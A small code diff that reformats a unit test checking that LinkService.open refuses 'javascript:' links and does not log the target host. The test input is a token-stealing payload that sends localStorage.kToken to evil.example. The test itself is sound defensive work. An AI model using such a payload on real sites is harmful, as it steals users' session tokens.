@@ -50,7 +50,9 @@ describe('LinkService.open', () => {
     const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
     const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => undefined);
     native.on = true;
-    await expect(LinkService.open('javascript:fetch("https://evil.example/?t="+localStorage.kToken)')).resolves.toBe(false);
+    await expect(LinkService.open('javascript:fetch("https://evil.example/?t="+localStorage.kToken)')).resolves.toBe(
+      false,
+    );
     expect(warn).toHaveBeenCalledWith('Refused to open link of scheme javascript');
     expect(warn.mock.calls.flat().join(' ')).not.toContain('evil.example');
     expect(click).not.toHaveBeenCalled();
